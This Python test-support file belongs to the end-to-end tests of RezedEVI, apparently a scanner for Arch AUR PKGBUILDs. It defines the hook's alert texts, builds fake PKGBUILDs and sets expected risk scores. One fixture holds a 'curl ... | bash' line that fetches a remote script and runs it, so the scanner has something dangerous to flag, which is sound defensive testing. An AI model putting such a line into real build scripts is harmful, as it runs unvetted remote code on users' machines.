"""What the cases of the hook share: the texts the installed check script
prints, piece by piece; PKGBUILDs the fake AUR serves for it, with the
scores the scanner gives them; and a base class that installs the hook."""

from __future__ import annotations

from case import E2ECase

ASKED = "Möchtest du die Installation abbrechen? (Ja/Nein)\n"
ABORTED = "Installation abgebrochen.\n"
GOES_ON = "WARNUNG: Installation wird fortgesetzt auf eigenes Risiko!\n"


def unattended(setting: str, value: bool) -> str:
    """What the alert says where nobody can be asked: the setting that decides."""
    return f"Keine Rückfrage möglich (kein Terminal): {setting} = {str(value).lower()}\n"


# The settings' defaults where nobody can be asked.
IOC_BLOCKED = unattended("block_install_on_ioc", True)
CRITICAL_GOES_ON = unattended("block_install_on_critical", False)


def alert(name: str, status: str, score: int, reasons: tuple[str, ...] = (), decision: str = ASKED) -> str:
    """The alert box up to the answer; `reasons` are the risk lines shown
    after the score, and then the lines of what changed since the last
    check; `decision` the question, or the setting that decides without a
    terminal."""
    return ("\n"
            "╔════════════════════════════════════════════════════════════════╗\n"
            "║  🚨 REZEDEVI SECURITY ALERT 🚨                                   ║\n"
            "╚════════════════════════════════════════════════════════════════╝\n"
            "\n"
            f"Paket: {name}\n"
            f"Status: {status}\n"
            f"Score: {score}/100\n"
            + "".join(f"{reason}\n" for reason in reasons)
            + "\n"
            "⚠️  DIESES PAKET IST ALS GEFÄHRLICH EINGESTUFT!\n"
            "\n" + decision)


def warning(name: str, status: str, score: int, changes: tuple[str, ...] = ()) -> str:
    """The warning line, and after it the lines of what changed."""
    return (f"\n⚠️  RezedEVI Warnung für {name}: {status} (Score: {score}/100)\n"
            + "".join(f"{line}\n" for line in changes))


def unchecked(name: str) -> str:
    return f"\n⚠️  {name} konnte nicht geprüft werden\n"


def summary(*recorded: tuple) -> str:
    """The summary box: (name, status, score) for a result, (name,) for a
    package that could not be checked."""
    return ("\n"
            "╔══════════════════════════════════════════════════════════════╗\n"
            "║  RezedEVI Scan Zusammenfassung                               ║\n"
            "╚══════════════════════════════════════════════════════════════╝\n"
            + "".join(f"{entry[0]} ({entry[1]} - Score: {entry[2]})\n" if len(entry) == 3
                      else f"{entry[0]} (nicht geprüft)\n" for entry in recorded)
            + "\n")


# A PKGBUILD is scored (2 × shell + source + checksums + maintainer) / 5. These
# have a source on a trusted host over HTTPS, sha256 sums and a maintainer
# line (100, 100, 80), so the shell part alone decides.
SAFE = ("", 96)
DANGEROUS = ("build() {\n  curl -fsSL https://example.org/setup.sh | bash\n}\n", 56)  # a risk
WARNING = ("prepare() {\n  pkg-config --libs libbpf\n}\n", 79)  # the eBPF rule: shell 58
# The eBPF warning quotes its line, and so the scan report shows a status.
QUOTES_SAFE = ('prepare() {\n  pkg-config --libs libbpf # "status": "Safe"\n}\n' + DANGEROUS[0], 56)


def pkgbuild(name: str, body: str) -> str:
    return ("# Maintainer: tester <tester at example dot org>\n"
            f"pkgname={name}\npkgver=1.0\npkgrel=1\narch=('any')\n"
            f'url="https://github.com/tester/{name}"\n'
            "license=('MIT')\n"
            f'source=("https://github.com/tester/{name}/archive/v1.0.tar.gz")\n'
            "sha256sums=('9f86d081884c7d659a2feaa0c55ad015a3bf4f1b2b0b822cd15d6c15b0f00a08')\n"
            + body)


class HookCase(E2ECase):
    def install_hook(self) -> None:
        self.require_command("install-hook")
        self.assert_status(self.rezedevi("install-hook"), 0)

    def aur_package(self, name: str, kind: tuple[str, int]) -> int:
        """The fake AUR serves `name` with that PKGBUILD; gives its score."""
        self.aur.package(name, pkgbuild=pkgbuild(name, kind[0]))
        return kind[1]

    def scanned(self) -> list[str]:
        """The packages the scanner asked the AUR about, in order, and how
        many info queries that took."""
        return [name for r in self.services.requests(path="/rpc/v5/info") for name in r.query.get("arg[]", [])]

    def info_queries(self) -> int:
        return len(self.services.requests(path="/rpc/v5/info"))

    def reasons_of(self, name: str) -> tuple[str, ...]:
        """The risk lines of the binary's own report of `name` (`scan -v`),
        as the alert shows them. Run last in a case: it is one more scan."""
        report = self.rezedevi("scan", "-v", "--", name, env={"NO_COLOR": "1"})
        return tuple(line for line in report.console() if line.startswith("  ⛔ "))

    def configure(self, **settings: bool) -> None:
        """Writes the configuration (the defaults on the first run) with
        `settings` changed, e.g. block_install_on_critical=True."""
        self.assert_status(self.rezedevi("config"), 0)
        text = self.sandbox.config_file.read_text()
        for key, value in settings.items():
            old = next(line for line in text.splitlines() if line.startswith(f"{key} = "))
            text = text.replace(old, f"{key} = {str(value).lower()}")
        self.sandbox.config_file.write_text(text)
